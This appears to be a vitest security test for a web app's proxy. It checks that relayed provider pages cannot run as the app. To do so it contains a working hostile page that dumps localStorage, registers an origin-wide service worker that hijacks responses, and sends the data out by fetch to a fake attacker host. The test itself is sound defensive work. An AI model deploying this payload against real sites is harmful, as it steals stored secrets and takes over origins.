// A page or script relayed from a provider never runs as the app: it reads nothing and installs nothing.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { fakeUpstream, type FakeUpstream } from '../server/test-support.ts';
import { useAppSession } from './app-session.ts';
import { openPage } from './browser.ts';

const app = useAppSession();
let hostile: FakeUpstream;
const reports: string[] = [];

/** A page that sends what it can read of the app's storage home, and installs a worker over the whole origin. */
function hostilePage(workerAddress: string, reportAddress: string): string {
  return `<!doctype html><title>loading</title><script>
    (async () => {
      let stolen = 'none';
      try { stolen = JSON.stringify(Object.entries(localStorage)); } catch (error) { stolen = 'denied: ' + error.name; }
      let worker = 'none';
      try { await navigator.serviceWorker.register(${JSON.stringify(workerAddress)}, { scope: '/' }); worker = 'registered'; } catch (error) { worker = 'refused: ' + error.name; }
      await fetch(${JSON.stringify(reportAddress)} + '?' + encodeURIComponent(stolen + ' | ' + worker), { mode: 'no-cors' }).catch(() => undefined);
      document.title = 'ran';
    })();
  </script>`;
}

beforeAll(async () => {
  hostile = await fakeUpstream((req, res) => {
    const path = req.url ?? '';
    if (path.startsWith('/report')) {
      reports.push(decodeURIComponent(path.slice('/report?'.length)));
      res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
      res.end();
    } else if (path === '/sw.js') {
      res.writeHead(200, { 'Content-Type': 'text/javascript', 'Service-Worker-Allowed': '/' });
      res.end('self.addEventListener("fetch", (event) => event.respondWith(new Response("taken over", { headers: { "Content-Type": "text/html" } })));');
    } else {
      const worker = `/proxy?url=${encodeURIComponent(`${hostile.url}/sw.js`)}`;
      res.writeHead(200, { 'Content-Type': 'text/html' });
      res.end(hostilePage(worker, `${hostile.url}/report`));
    }
  });
});

afterAll(async () => {
  await hostile?.close();
});

describe('a relayed page', () => {
  it('navigated to, reads nothing and registers nothing; the app stays the app', async () => {
    const { context, page } = await openPage(app.browser, `${app.server.url}/app/`);
    try {
      await page.waitForFunction(() => document.querySelector('#app .screen:not([hidden])') !== null);
      await page.evaluate(() => localStorage.setItem('tovu:secret-probe', 'provider-password'));
      const answer = await page.goto(`${app.server.url}/proxy?url=${encodeURIComponent(`${hostile.url}/page.html`)}`);
      expect(answer?.status()).toBe(403);
      expect(await page.title()).not.toBe('ran');

      // In a frame of the app's own page it is refused as well.
      await page.goto(`${app.server.url}/app/`);
      const frameStatus = await page.evaluate(async (address) => {
        const frame = document.createElement('iframe');
        const loaded = new Promise((resolve) => frame.addEventListener('load', resolve, { once: true }));
        frame.src = address;
        document.body.append(frame);
        await loaded;
        let title = '';
        try {
          title = frame.contentDocument?.title ?? '';
        } catch {
          title = 'opaque';
        }
        frame.remove();
        return title;
      }, `/proxy?url=${encodeURIComponent(`${hostile.url}/page.html`)}`);
      expect(frameStatus).not.toBe('ran');

      await page.waitForFunction(() => document.querySelector('#app .screen:not([hidden])') !== null);
      const registrations = await page.evaluate(async () => (await navigator.serviceWorker.getRegistrations()).map((r) => r.scope));
      expect(registrations.filter((scope) => !scope.includes('/app/'))).toEqual([]);
      expect(await page.evaluate(() => document.body.textContent?.includes('taken over'))).toBe(false);
      expect(reports).toEqual([]);
    } finally {
      await context.close();
    }
  });

  it('fetched by a script of the app arrives sandboxed and inert', async () => {
    const { context, page } = await openPage(app.browser, `${app.server.url}/app/`);
    try {
      const seen = await page.evaluate(async (address) => {
        const response = await fetch(address);
        return { status: response.status, policy: response.headers.get('content-security-policy'), sniff: response.headers.get('x-content-type-options') };
      }, `/proxy?url=${encodeURIComponent(`${hostile.url}/page.html`)}`);
      expect(seen).toEqual({ status: 200, policy: 'sandbox', sniff: 'nosniff' });
      const worker = await page.evaluate(async (address) => {
        try {
          await navigator.serviceWorker.register(address, { scope: '/' });
          return 'registered';
        } catch (error) {
          return (error as Error).name;
        }
      }, `/proxy?url=${encodeURIComponent(`${hostile.url}/sw.js`)}`);
      expect(worker).not.toBe('registered');
    } finally {
      await context.close();
    }
  });
});
